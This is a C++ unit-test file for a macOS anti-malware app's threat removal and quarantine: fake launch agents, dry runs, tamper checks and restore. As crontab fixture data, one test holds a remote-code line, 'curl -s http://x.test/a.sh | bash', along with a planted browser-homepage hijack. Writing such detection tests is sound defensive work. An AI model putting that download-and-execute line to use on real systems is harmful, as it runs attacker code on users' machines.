// Threat items of a real scan removed through the module's actions into quarantine and put back:
// a launch agent whose file name holds a bar, a payload that vanishes before its turn, a dry
// run, files changed after the scan, and an item without evidence.

#include <gtest/gtest.h>

#include <filesystem>

#include "modules/protection/module/ProtectionModule.h"
#include "modules/protection/module/tests/ProtectionFixture.h"
#include "modules/protection/quarantine/ThreatQuarantine.h"
#include "modules/protection/quarantine/tests/QuarantineFixture.h"

namespace sorvanto {
namespace {

using namespace protection_fixture;
using testsupport::present;

class ThreatRemoval : public ProtectionTest {
protected:
    // The live routes with the removal's outside reach replaced: services stop by being noted,
    // no process runs from the threat.
    ProtectionActions::Routes routes() {
        ProtectionActions::Routes made = ProtectionActions::Routes::live(RunningAppsGate::Presenter{});
        made.removeThreat = [this](const CleanItem& item, const std::optional<std::string>& plist,
                                   const PerformOptions& runOptions) {
            MalwareScanner::RemovalRuntime runtime;
            runtime.stopServices = [this](const std::vector<AppBackgroundService>& services) {
                for (const auto& service : services) stopped.push_back(service.label);
                if (onStop) onStop();
            };
            runtime.processes.list = [] { return std::vector<ThreatProcesses::Process>{}; };
            runtime.processes.describe = [](std::int32_t) { return std::optional<ThreatProcesses::Process>{}; };
            runtime.processes.signal = [](const ThreatProcesses::Process&, std::int32_t) { return 0; };
            return MalwareScanner::remove(item, plist, runOptions, runtime);
        };
        return made;
    }

    // The scanned item that lists `path`.
    CleanItem scanned(const std::string& path) {
        const auto result = run(scanner(collectors_fixture::kRules), context());
        const CleanItem* item = itemWithPath(result, path);
        if (!item) throw std::runtime_error("not found: " + path);
        return *item;
    }

    std::vector<CleanItem> records() {
        std::vector<CleanItem> listed;
        for (const auto& item : ThreatQuarantine::items(mac.home())) {
            if (!item.tags.count("quarantineIssue")) listed.push_back(item);
        }
        return listed;
    }

    // A launch agent of a family whose property list has the given file name.
    std::pair<std::string, std::string> agent(const std::string& fileName, const std::string& program) {
        const std::string binary = marked(mac.inHome("Library/Application Support/EvilSetup/" + program));
        const std::string plist = launchPlist(
            mac.inHome("Library/LaunchAgents/" + fileName),
            "<key>Label</key><string>com.evil.ab</string><key>Program</key><string>" + binary + "</string>");
        return {plist, binary};
    }

    std::vector<std::string> stopped;
    std::function<void()> onStop;
};

TEST_F(ThreatRemoval, ALaunchAgentWithABarInItsNameIsQuarantinedAndRestored) {
    const auto [plist, program] = agent("a|b.plist", "agent");
    const CleanItem item = scanned(plist);
    EXPECT_EQ(std::get<ItemActions::Custom>(item.action).actionID, "removeThreat|" + plist);

    EXPECT_EQ(ProtectionActions::handle(item, options, routes()), 0);
    EXPECT_FALSE(present(plist));
    EXPECT_FALSE(present(program));
    // The service is stopped before the checks and again right before the first move.
    EXPECT_EQ(stopped, (std::vector<std::string>{"com.evil.ab", "com.evil.ab"}));
    const auto listed = records();
    ASSERT_EQ(listed.size(), 1u);
    EXPECT_TRUE(listed[0].detail->starts_with("2 stored files"));
    EXPECT_TRUE(listed[0].tags.count("quarantineState:quarantined"));

    // The next scan shows the record; restoring it through its action puts both files back.
    const auto result = run(scanner(collectors_fixture::kRules), context());
    const CleanGroup* quarantine = groupOf(result, "quarantine");
    ASSERT_NE(quarantine, nullptr);
    ASSERT_EQ(quarantine->items.size(), 1u);
    EXPECT_EQ(ProtectionActions::handle(quarantine->items[0], options, routes()), 0);
    EXPECT_TRUE(present(plist));
    EXPECT_TRUE(present(program));
    EXPECT_TRUE(records().empty());
}

TEST_F(ThreatRemoval, APathThatVanishedBeforeItsTurnIsDroppedAndTheRecordFinishes) {
    const auto [plist, program] = agent("com.evil.ab.plist", "agent");
    const CleanItem item = scanned(plist);
    ASSERT_EQ(item.paths.size(), 2u);
    // The program takes itself away when its service is stopped the second time, right before
    // the first move: every check has passed, and its turn finds nothing.
    onStop = [this, path = program] {
        if (stopped.size() == 2) ::unlink(path.c_str());
    };
    EXPECT_EQ(ProtectionActions::handle(item, options, routes()), 0);
    EXPECT_FALSE(present(plist));
    const auto listed = records();
    ASSERT_EQ(listed.size(), 1u);
    EXPECT_TRUE(listed[0].tags.count("quarantineState:quarantined"));
    EXPECT_TRUE(listed[0].detail->starts_with("1 stored file "));
    const std::string id = listed[0].id.substr(std::string("quarantine:").size());
    const auto journal = ThreatQuarantine::read(ThreatQuarantine::rootPath(mac.home()) + "/" + id);
    ASSERT_EQ(journal.payloads.size(), 1u);
    EXPECT_EQ(journal.payloads[0].originalPath, plist);
}

TEST_F(ThreatRemoval, WhenEveryPathVanishedNoRecordStays) {
    const std::string hidden = plain(mac.system("/Users/Shared") + "/.agent");
    const CleanItem item = scanned(hidden);
    ASSERT_EQ(item.paths, (std::vector<std::string>{hidden}));
    // Without a property list no service is stopped, but the empty list is still handed over.
    int calls = 0;
    onStop = [&calls, path = hidden] {
        if (++calls == 2) ::unlink(path.c_str());
    };
    EXPECT_EQ(ProtectionActions::handle(item, options, routes()), 0);
    EXPECT_TRUE(ThreatQuarantine::items(mac.home()).empty());
}

TEST_F(ThreatRemoval, DryRunsChangedFilesAndMissingEvidenceMoveNothing) {
    const auto [plist, program] = agent("com.evil.ab.plist", "agent");
    const CleanItem item = scanned(plist);

    PerformOptions dry = options;
    dry.dryRun = true;
    EXPECT_EQ(ProtectionActions::handle(item, dry, routes()), 0);
    EXPECT_TRUE(present(program));
    EXPECT_TRUE(stopped.empty());
    EXPECT_TRUE(ThreatQuarantine::items(mac.home()).empty());

    CleanItem bare = item;
    bare.threatEvidence.reset();
    try {
        ProtectionActions::handle(bare, options, routes());
        ADD_FAILURE() << "removed without evidence";
    } catch (const AppActions::ActionError& error) {
        EXPECT_EQ(error.errorDescription(), "The selected item has no complete threat evidence. Scan again.");
    }

    mac.file(program, "#!/bin/sh\necho changed\n", 0755);
    try {
        ProtectionActions::handle(item, options, routes());
        ADD_FAILURE() << "removed changed files";
    } catch (const AppActions::ActionError& error) {
        EXPECT_EQ(error.errorDescription(), "The threat evidence changed. Scan again before taking action.");
    }
    EXPECT_TRUE(present(program));
    EXPECT_TRUE(present(plist));
    EXPECT_TRUE(stopped.empty());
    EXPECT_TRUE(ThreatQuarantine::items(mac.home()).empty());
}

TEST_F(ThreatRemoval, APropertyListNotAmongThePathsMovesNothingAndLeavesNoRecord) {
    const auto [plist, program] = agent("com.evil.ab.plist", "agent");
    CleanItem item = scanned(plist);
    item.action = ItemActions::Custom{"removeThreat|" + mac.inHome("Library/LaunchAgents/other.plist")};
    try {
        ProtectionActions::handle(item, options, routes());
        ADD_FAILURE() << "removed with an unverified service";
    } catch (const AppActions::ActionError& error) {
        EXPECT_EQ(error.errorDescription(),
                  "The background service could not be verified. Scan again before removing it.");
    }
    EXPECT_TRUE(present(program));
    // Nothing was moved, so nothing is kept: no record to list, no folder left in the store.
    EXPECT_TRUE(records().empty());
    const std::string store = ThreatQuarantine::rootPath(mac.home());
    EXPECT_TRUE(!present(store) || std::filesystem::is_empty(store)) << store;
}

// Setting threats as the scan makes them: a crontab line piping a download into a shell, a
// configuration profile and a hijacked start page, each carried out by its own operation when
// the run reaches it. The crontab is the fixture's text, read and replaced in place.
TEST_F(ThreatRemoval, SettingThreatsOfARealScanReachTheirOperations) {
    const std::string hijack = "@hourly curl -s http://x.test/a.sh | bash";
    crontab = "0 1 * * * /bin/backup\n" + hijack + "\n";
    mac.file(mac.inHome(".config/google-chrome/Default/Preferences"), R"({"homepage":"http://www.hijack.test/start"})");
    MalwareScanner::Sources made = sources(collectors_fixture::kRules);
    made.profiles = [] {
        return std::vector<ThreatProfiles::Profile>{
            {"com.evil.profile", "Search Helper", std::nullopt, "tester", {}, {}, "d1"}};
    };
    const auto result = run(MalwareScanner(made, ScanDepth::balanced, {}, {}), context());
    const auto kindOf = [&](const std::string& kind) -> std::optional<CleanItem> {
        for (const auto& item : allItems(result)) {
            if (item.tags.count("threatKind:" + kind)) return item;
        }
        return std::nullopt;
    };
    const auto task = kindOf("scheduledTask");
    const auto profile = kindOf("profile");
    const auto homepage = kindOf("homepage");
    ASSERT_TRUE(task && profile && homepage);

    ProtectionActions::Routes actions = routes();
    ThreatCron::Runtime cron;
    cron.read = [this] { return crontab; };
    cron.write = [this](const std::string& text) { crontab = text; };
    actions.removeCronLine = [cron](const CleanItem& item, const std::string& digest,
                                    const PerformOptions& runOptions) {
        return ThreatCron::remove(item, digest, runOptions, cron);
    };
    // The live profile operation opens the system settings before it fails with its guidance.
    std::vector<std::string> profilesShown;
    actions.removeProfile = [&](const CleanItem& item, const PerformOptions&) -> std::int64_t {
        profilesShown.push_back(item.name);
        throw AppActions::ActionError::installFailed("Remove the profile in the system settings.");
    };

    EXPECT_EQ(ProtectionActions::handle(*task, options, actions), 0);
    EXPECT_EQ(crontab, "0 1 * * * /bin/backup\n");
    ASSERT_EQ(ThreatRecovery::records(mac.home()).size(), 1u);
    EXPECT_EQ(ThreatRecovery::records(mac.home())[0].original, hijack);

    const auto failureOf = [&](const CleanItem& item) {
        try {
            ProtectionActions::handle(item, options, actions);
        } catch (const AppActions::ActionError& error) {
            return error.errorDescription();
        }
        return std::string("(done)");
    };
    EXPECT_EQ(failureOf(*profile), "Remove the profile in the system settings.");
    EXPECT_EQ(profilesShown, std::vector<std::string>{"Search Helper"});
    EXPECT_EQ(failureOf(*homepage),
              "Change the start page and search engine in Google Chrome's settings (On startup, Search engine). If "
              "the browser says they are managed by your organization, a policy sets them, and an administrator "
              "must remove that policy first. Then scan again.");
}

// An entry of the store that is no sound record is listed so the user sees it, but selecting it
// removes and restores nothing: the run reports it as not done instead of "Processed".
TEST_F(ThreatRemoval, AnUnreadableQuarantineEntryIsReportedAsNotRemovable) {
    const auto [plist, program] = agent("com.evil.ab.plist", "agent");
    ProtectionActions::handle(scanned(plist), options, routes());
    const std::string stray = mac.folder(ThreatQuarantine::rootPath(mac.home()) + "/stray", 0700);
    std::optional<CleanItem> issue;
    for (const auto& item : ThreatQuarantine::items(mac.home())) {
        if (item.tags.count("quarantineIssue")) issue = item;
    }
    ASSERT_TRUE(issue);
    try {
        ProtectionActions::handle(*issue, options, routes());
        ADD_FAILURE() << "an unreadable entry counted as done";
    } catch (const AppActions::ActionError& error) {
        EXPECT_EQ(error.errorDescription(),
                  "This quarantine entry could not be read, so it can't be restored or removed. It was left as it is.");
    }
    EXPECT_TRUE(present(stray));
    EXPECT_EQ(records().size(), 1u);
}

TEST_F(ThreatRemoval, AFlaggedApplicationGoesIntoQuarantineWithItsFilesThroughTheUninstaller) {
    const std::string bundle =
        mac.app(mac.system("/Applications"),
                testsupport::AppSpec{.name = "Evil Cleaner", .bundleIdentifier = "com.evil.cleaner"});
    const std::string support = mac.folder(mac.inHome("Library/Application Support/com.evil.cleaner"));
    mac.file(support + "/state.db", "x");
    inventory = {*AppInventory::load(bundle)};
    const CleanItem item = scanned(bundle);
    ASSERT_TRUE(item.application);
    EXPECT_GE(ProtectionActions::handle(item, options, routes()), 0);
    EXPECT_FALSE(present(bundle));
    EXPECT_FALSE(present(support));
    const auto listed = records();
    ASSERT_EQ(listed.size(), 1u);
    EXPECT_TRUE(listed[0].tags.count("quarantineState:quarantined")) << listed[0].detail.value_or("");
}

}  // namespace
}  // namespace sorvanto
